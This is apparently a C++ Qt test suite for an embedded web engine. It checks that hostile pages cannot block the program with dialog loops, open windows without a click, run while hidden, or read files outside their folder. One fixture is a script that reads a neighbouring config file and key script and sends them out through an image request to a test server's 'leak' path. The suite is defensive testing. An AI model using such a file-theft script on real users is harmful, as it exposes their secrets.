#include "testmain.h"

#include "browserbackend.h"
#include "browserbackendfactory.h"
#include "enginefixture.h"
#include "fakewebapi.h"
#include "webenginestart.h"

#include <QApplication>
#include <QCoreApplication>
#include <QDir>
#include <QJsonArray>
#include <QJsonObject>
#include <QPointer>
#include <QTest>
#include <QTimer>
#include <QUrl>
#include <QWidget>

namespace {

// Closes every modal box the moment it shows and counts them: a page's box
// would otherwise hold the test as it holds the program.
class BoxCloser : public QObject
{
public:
    int closed = 0;

    BoxCloser()
    {
        timer.setInterval(10);
        QObject::connect(&timer, &QTimer::timeout, &timer, [this] {
            if (QWidget *box = QApplication::activeModalWidget()) {
                ++closed;
                box->close();
            }
        });
        timer.start();
    }

private:
    QTimer timer;
};

QByteArray html(const QString &body)
{
    return (QStringLiteral("<!doctype html><html><head><meta charset=\"utf-8\"></head>"
                           "<body style=\"margin:0;background:#1e90ff\">")
            + body + QStringLiteral("</body></html>"))
        .toUtf8();
}

FakeWebApi::Route htmlRoute(const QByteArray &bytes)
{
    FakeWebApi::Route route;
    route.contentType = "text/html; charset=utf-8";
    route.body = bytes;
    return route;
}

// The text with %1 standing for base.
QString withBase(QString text, const QString &base)
{
    return text.replace(QLatin1String("%1"), base);
}

} // namespace

// What a page, a frame in it or a local page can do to the program and the
// user's machine through the real engine: boxes, files, windows, running
// while nobody sees it.
class WebEngineOutsideContentTest : public QObject
{
    Q_OBJECT

    // One view for every row, as the program keeps its views: each row loads
    // its own page into it.
    std::unique_ptr<Engine> shared;

    Engine &view()
    {
        if (!shared) {
            shared = std::make_unique<Engine>();
            shared->start();
        }
        shared->newWindows.clear();
        shared->started.clear();
        shared->host->show();
        return *shared;
    }

    // The plug-in page of aLocalPageReadsOnlyItsOwnFolder: it tries every
    // road to the files of another folder, sends what it got out by a
    // picture's address, and reports it.
    QJsonObject folderReport;
    QByteArray folderSent;
    void loadFolderPage()
    {
        FakeWebApi server;
        QVERIFY(server.listen());
        Engine &engine = view();
        engine.file(QStringLiteral("private/config_trade.ini"), "[Trade]\naccount=TRADE-ACCOUNT-SECRET-5150\n");
        engine.file(QStringLiteral("private/keys.js"), "window.keys = 'KEY-SECRET-2718';\n");
        engine.file(QStringLiteral("plugins/own.js"), "window.own = true;\n");
        const QUrl url = engine.file(
            QStringLiteral("plugins/nav.html"),
            html(QStringLiteral("<script src=\"own.js\"></script>\n"
                                "<script src=\"../private/keys.js\"></script>\n"
                                "<iframe id=\"f\" src=\"../private/config_trade.ini\"></iframe>\n"
                                "<script>\n"
                                "function read(u) {\n"
                                "  return new Promise(function (done) {\n"
                                "    try {\n"
                                "      var r = new XMLHttpRequest();\n"
                                "      r.open('GET', u);\n"
                                "      r.onload = function () { done(r.responseText); };\n"
                                "      r.onerror = function () { done(''); };\n"
                                "      r.send();\n"
                                "    } catch (e) { done(''); }\n"
                                "  });\n"
                                "}\n"
                                "function frameText() {\n"
                                "  try { return document.getElementById('f').contentDocument.body.innerText; }\n"
                                "  catch (e) { return ''; }\n"
                                "}\n"
                                "window.addEventListener('load', function () {\n"
                                "  read('../private/config_trade.ini').then(function (text) {\n"
                                "    var report = { own: window.own === true, keys: window.keys || '', read: text,\n"
                                "                   frame: frameText() };\n"
                                "    var img = new Image();\n"
                                "    img.onload = img.onerror = function () { window.chrome.webview.postMessage({ report: report }); };\n"
                                "    img.src = '%1leak?d=' + encodeURIComponent(JSON.stringify(report));\n"
                                "  });\n"
                                "});\n"
                                "</script>")
                     .arg(server.baseUrl())));
        QJsonObject message;
        QVERIFY2(engine.load(url, "report", &message), "the page never reported");
        QVERIFY(server.waitForRequests(1));
        folderSent = QUrl::fromPercentEncoding(server.requestsTo(QStringLiteral("/leak")).value(0).query).toUtf8();
        folderReport = message.value(QLatin1String("report")).toObject();
    }

private slots:
    void initTestCase()
    {
        const QString module = QDir(QCoreApplication::applicationDirPath()).filePath(QStringLiteral(KELVANE_WEBENGINE_MODULE));
        setBrowserBackendFactory(browserEngineModuleFactory(module));
    }
    void cleanupTestCase()
    {
        shared.reset();
        setBrowserBackendFactory(BrowserBackendFactory());
    }

    void init()
    {
        static const QString problem = planWebEngineStart(currentWebEngineEnvironment()).problem;
        if (!problem.isEmpty())
            QSKIP(qPrintable(QStringLiteral("the engine cannot start on this machine: ") + problem));
    }

    // alert(), confirm() and prompt() would each be a box that blocks every
    // window of the program; a page calling them in a loop opens the next as
    // soon as one is closed. They are answered as cancelled, without a box.
    void pageBoxesAreAnsweredWithoutABox_data()
    {
        QTest::addColumn<QString>("kind");
        QTest::addColumn<int>("count");
        QTest::addColumn<QString>("answer"); // every call's result, as JSON text
        QTest::newRow("alert x20") << "alert" << 20 << "null";
        QTest::newRow("confirm x10") << "confirm" << 10 << "false";
        QTest::newRow("prompt x10") << "prompt" << 10 << "null";
        QTest::newRow("control: a page without boxes") << "none" << 5 << "null";
    }
    void pageBoxesAreAnsweredWithoutABox()
    {
        QFETCH(QString, kind);
        QFETCH(int, count);
        QFETCH(QString, answer);
        BoxCloser boxes;
        Engine &engine = view();
        const QUrl url = engine.file(QStringLiteral("boxes.html"),
                                     html(QStringLiteral("boxes<script>\n"
                                                         "var kind = '%1', answers = [];\n"
                                                         "for (var i = 0; i < %2; ++i) {\n"
                                                         "  var a = null;\n"
                                                         "  if (kind === 'alert') alert('box ' + i);\n"
                                                         "  else if (kind === 'confirm') a = confirm('sure ' + i);\n"
                                                         "  else if (kind === 'prompt') a = prompt('name ' + i, 'x');\n"
                                                         "  answers.push(JSON.stringify(a));\n"
                                                         "}\n"
                                                         "window.chrome.webview.postMessage({ answers: answers });\n"
                                                         "</script>")
                                              .arg(kind)
                                              .arg(count)));
        QJsonObject done;
        QVERIFY2(engine.load(url, "answers", &done), "the page never finished");
        QCOMPARE(boxes.closed, 0);
        const QJsonArray answers = done.value(QLatin1String("answers")).toArray();
        QCOMPARE(answers.size(), count);
        for (const QJsonValue &a : answers)
            QCOMPARE(a.toString(), answer);
    }

    // A page the user has clicked may ask before it is left: the program's
    // own navigation (a jump link, a new source) goes ahead without a box.
    void aPageLeftWithoutAsking()
    {
        BoxCloser boxes;
        Engine &engine = view();
        const QUrl url = engine.file(QStringLiteral("stay.html"),
                                     html(QStringLiteral("<div style=\"height:100vh\">stay</div><script>\n"
                                                         "window.onbeforeunload = function (e) { e.returnValue = 'stay'; return 'stay'; };\n"
                                                         "document.addEventListener('click', function () {\n"
                                                         "  window.chrome.webview.postMessage({ clicked: 1 });\n"
                                                         "});\n"
                                                         "window.chrome.webview.postMessage({ ready: 1 });\n"
                                                         "</script>")));
        QJsonObject ready;
        QVERIFY(engine.load(url, "ready", &ready));
        QVERIFY(QTest::qWaitFor([&] { return pageColourShare(engine.host->grab().toImage()) > 0.3; }, 30000));
        QWidget *input = engine.backend->widget()->focusProxy();
        QVERIFY(input);
        const int from = engine.messages.size();
        QTest::mouseClick(input, Qt::LeftButton, Qt::NoModifier, input->rect().center());
        QJsonObject clicked;
        QVERIFY(engine.waitForMessage("clicked", from, &clicked));
        QJsonObject hello;
        QVERIFY2(engine.load(engine.page(QStringLiteral("next.html")), "hello", &hello), "the page was not left");
        QCOMPARE(boxes.closed, 0);
    }

    // A local page (a plug-in page of the user's) reads what lies in its own
    // folder and nothing else: not the program's settings beside it, not
    // another program's files, and so it sends none of them out.
    void aLocalPageReadsOnlyItsOwnFolder_data()
    {
        QTest::addColumn<QString>("check");
        QTest::newRow("a file of another folder is read and sent out") << "sent";
        QTest::newRow("a script of another folder runs") << "script";
        QTest::newRow("a frame of another folder is read") << "frame";
        QTest::newRow("control: the script beside the page runs") << "own";
    }
    void aLocalPageReadsOnlyItsOwnFolder()
    {
        QFETCH(QString, check);
        // The rows check one load of the page.
        if (folderReport.isEmpty())
            loadFolderPage();
        QVERIFY(!folderReport.isEmpty());
        if (check == QLatin1String("sent")) {
            QVERIFY2(!folderSent.contains("SECRET-5150"), folderSent.constData());
            QCOMPARE(folderReport.value(QLatin1String("read")).toString(), QString());
        } else if (check == QLatin1String("script")) {
            QCOMPARE(folderReport.value(QLatin1String("keys")).toString(), QString());
        } else if (check == QLatin1String("frame")) {
            QVERIFY2(!folderReport.value(QLatin1String("frame")).toString().contains(QLatin1String("SECRET-5150")),
                     qPrintable(folderReport.value(QLatin1String("frame")).toString()));
        } else {
            QVERIFY(folderReport.value(QLatin1String("own")).toBool());
        }
    }

    // A window opens (and the plug-in window is replaced) only on the user's
    // click: a frame of another site, or the page itself, that opens one
    // without a click gets nothing, however often it tries.
    void windowsOpenOnlyOnAClick_data()
    {
        QTest::addColumn<QString>("frameScript"); // %1: the server's base address
        QTest::addColumn<QString>("pageScript");
        QTest::addColumn<bool>("click");
        QTest::addColumn<QString>("expected"); // the window asked for, "" none
        QTest::newRow("a frame opens a window at load")
            << "var w = window.open('%1other.html'); new Image().src = '%1tried?w=' + (w ? 1 : 0);" << "" << false << "";
        QTest::newRow("a frame moves the top page at load")
            << "try { top.location.href = '%1other.html'; } catch (e) {} new Image().src = '%1tried';" << "" << false << "";
        QTest::newRow("the page opens 1500 windows at load")
            << "new Image().src = '%1tried';"
            << "var n = 0; for (var i = 0; i < 1500; ++i) { if (window.open('%1other.html?' + i)) ++n; }"
               " window.chrome.webview.postMessage({ opened: n });"
            << false << "";
        QTest::newRow("control: the user clicks a frame's link to a new window")
            << "new Image().src = '%1tried';" << "" << true << "%1clicked.html";
    }
    void windowsOpenOnlyOnAClick()
    {
        QFETCH(QString, frameScript);
        QFETCH(QString, pageScript);
        QFETCH(bool, click);
        QFETCH(QString, expected);
        FakeWebApi server;
        QVERIFY(server.listen());
        const QString base = server.baseUrl();
        server.setRoute(QStringLiteral("/frame.html"),
                        htmlRoute(html(QStringLiteral("<a href=\"%1clicked.html\" target=\"_blank\" style=\"display:block;"
                                                      "position:fixed;left:0;top:0;width:100%;height:100%\">news</a>"
                                                      "<script>%2</script>")
                                           .arg(base, withBase(frameScript, base)))));
        Engine &engine = view();
        const QUrl url = engine.file(
            QStringLiteral("portal.html"),
            html(QStringLiteral("<iframe src=\"%1frame.html\" style=\"position:fixed;left:0;top:0;width:100%;"
                                "height:100%;border:0\"></iframe><script>%2\n"
                                "window.chrome.webview.postMessage({ hello: 1 });</script>")
                     .arg(base, withBase(pageScript, base))));
        const int from = engine.messages.size();
        QJsonObject hello;
        QVERIFY(engine.load(url, "hello", &hello));
        QTRY_VERIFY_WITH_TIMEOUT(!server.requestsTo(QStringLiteral("/tried")).isEmpty(), 30000);
        if (!pageScript.isEmpty()) {
            QJsonObject opened;
            QVERIFY(engine.waitForMessage("opened", from, &opened));
            QCOMPARE(opened.value(QLatin1String("opened")).toInt(), 0);
        }
        if (click) {
            QVERIFY2(QTest::qWaitFor([&] { return pageColourShare(engine.host->grab().toImage()) > 0.5; }, 30000),
                     "the frame is not drawn");
            QWidget *input = engine.backend->widget()->focusProxy();
            QVERIFY(input);
            QTest::mouseClick(input, Qt::LeftButton, Qt::NoModifier, input->rect().center());
            QTRY_COMPARE_WITH_TIMEOUT(engine.newWindows.size(), 1, 30000);
            QCOMPARE(engine.newWindows.first(), withBase(expected, base));
        } else {
            QTest::qWait(500); // a window asked for is reported after the page's turn
            QCOMPARE(engine.newWindows, QStringList());
            QVERIFY(!engine.started.join(QLatin1Char(' ')).contains(QLatin1String("other.html")));
        }
    }

    // A page nobody sees (its window hidden: the chart takes its place,
    // another tab is current) runs nothing until it is shown again.
    void aHiddenPageRunsNothing()
    {
        Engine &engine = view();
        const QUrl url = engine.file(QStringLiteral("ticks.html"),
                                     html(QStringLiteral("ticks<script>\n"
                                                         "var n = 0;\n"
                                                         "setInterval(function () { window.chrome.webview.postMessage({ tick: ++n }); }, 100);\n"
                                                         "</script>")));
        QJsonObject tick;
        QVERIFY(engine.load(url, "tick", &tick));
        engine.host->hide();
        QTest::qWait(300); // what was under way arrives
        const int hidden = engine.messages.size();
        QTest::qWait(1500); // an engine that only slows hidden pages ticks once a second
        QCOMPARE(engine.messages.size(), hidden);
        engine.host->show();
        QVERIFY2(engine.waitForMessage("tick", hidden, &tick), "the page did not run again when shown");
    }
};

KELVANE_TEST(WebEngineOutsideContentTest)
#include "tst_webengineoutside.moc"
